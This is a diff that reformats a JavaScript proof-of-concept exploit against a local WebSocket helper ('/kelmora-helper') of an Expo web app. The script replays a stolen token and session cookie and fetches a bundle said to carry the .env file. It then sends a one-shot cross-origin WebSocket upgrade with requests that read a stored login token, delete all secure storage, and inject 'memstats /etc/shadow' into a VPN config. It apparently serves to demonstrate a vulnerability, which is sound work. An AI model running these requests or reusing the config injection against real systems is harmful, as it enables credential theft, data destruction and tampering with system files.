@@ -38,7 +38,13 @@ function exchange(bytes, timeoutMs = 5000) {
 
 function get(path, headers = {}) {
   const all = { Connection: 'close', ...headers };
-  const lines = [`GET ${path} HTTP/1.1`, `Host: ${host}`, ...Object.entries(all).map(([k, v]) => `${k}: ${v}`), '', ''];
+  const lines = [
+    `GET ${path} HTTP/1.1`,
+    `Host: ${host}`,
+    ...Object.entries(all).map(([k, v]) => `${k}: ${v}`),
+    '',
+    '',
+  ];
   return lines.join('\r\n');
 }
 
@@ -46,8 +52,16 @@ function get(path, headers = {}) {
 function frame(text) {
   const payload = Buffer.from(text);
   const mask = randomBytes(4);
-  const length = payload.length < 126 ? Buffer.from([0x80 | payload.length]) : Buffer.from([0x80 | 126, payload.length >> 8, payload.length & 0xff]);
-  return Buffer.concat([Buffer.from([0x81]), length, mask, Buffer.from(payload.map((b, i) => b ^ mask[i % 4]))]);
+  const length =
+    payload.length < 126
+      ? Buffer.from([0x80 | payload.length])
+      : Buffer.from([0x80 | 126, payload.length >> 8, payload.length & 0xff]);
+  return Buffer.concat([
+    Buffer.from([0x81]),
+    length,
+    mask,
+    Buffer.from(payload.map((b, i) => b ^ mask[i % 4])),
+  ]);
 }
 
 const request = (id, op, params) => frame(JSON.stringify({ type: 'request', id, op, params }));
@@ -55,7 +69,12 @@ const request = (id, op, params) => frame(JSON.stringify({ type: 'request', id, 
 function summary({ how, raw }) {
   const status = /^HTTP\/1\.1 (\d{3})/.exec(raw)?.[1];
   const headEnd = raw.indexOf('\r\n\r\n');
-  return { how, status: status ? Number(status) : null, after: headEnd < 0 ? raw.length : raw.length - headEnd - 4, head: raw.slice(0, 120) };
+  return {
+    how,
+    status: status ? Number(status) : null,
+    after: headEnd < 0 ? raw.length : raw.length - headEnd - 4,
+    head: raw.slice(0, 120),
+  };
 }
 
 const upgrade = get('/kelmora-helper', {
@@ -69,9 +88,15 @@ const upgrade = get('/kelmora-helper', {
 });
 
 report('GET the page', summary(await exchange(get('/'))));
-report('GET a script of the app (it carries the .env)', summary(await exchange(get('/_expo/static/js/web/entry-1a2b.js'))));
+report(
+  'GET a script of the app (it carries the .env)',
+  summary(await exchange(get('/_expo/static/js/web/entry-1a2b.js'))),
+);
 report('open the launch address with a stolen token', summary(await exchange(get(`/?token=${loot.token}`))));
-report('GET the page with a stolen session cookie', summary(await exchange(get('/', { Cookie: loot.cookie }))));
+report(
+  'GET the page with a stolen session cookie',
+  summary(await exchange(get('/', { Cookie: loot.cookie }))),
+);
 // The whole attack in one write: upgrade with the page's origin and cookie, then the requests at once,
 // before any answer (so a check that waited for the request would already have let them through).
 report(
@@ -83,9 +108,26 @@ report(
         request(1, 'secure.get', { key: 'voridTokenlogin' }),
         request(2, 'secure.deleteAll', {}),
         request(3, 'engine.disconnect', {}),
-        request(4, 'ping.probe', { target: '127.0.0.1', count: 10, intervalMs: 1000, timeoutMs: 1000, ttl: 255 }),
-        request(5, 'engine.initialize', { groupIdentifier: '', providerBundleIdentifier: '', localizedDescription: 'x' }),
-        request(6, 'engine.connect', { config: 'client\nremote 127.0.0.1 1194\nmemstats /etc/shadow\n', name: 'x', username: null, password: null, bypassPackages: [], certIsRequired: true }),
+        request(4, 'ping.probe', {
+          target: '127.0.0.1',
+          count: 10,
+          intervalMs: 1000,
+          timeoutMs: 1000,
+          ttl: 255,
+        }),
+        request(5, 'engine.initialize', {
+          groupIdentifier: '',
+          providerBundleIdentifier: '',
+          localizedDescription: 'x',
+        }),
+        request(6, 'engine.connect', {
+          config: 'client\nremote 127.0.0.1 1194\nmemstats /etc/shadow\n',
+          name: 'x',
+          username: null,
+          password: null,
+          bypassPackages: [],
+          certIsRequired: true,
+        }),
       ]),
     ),
   ),
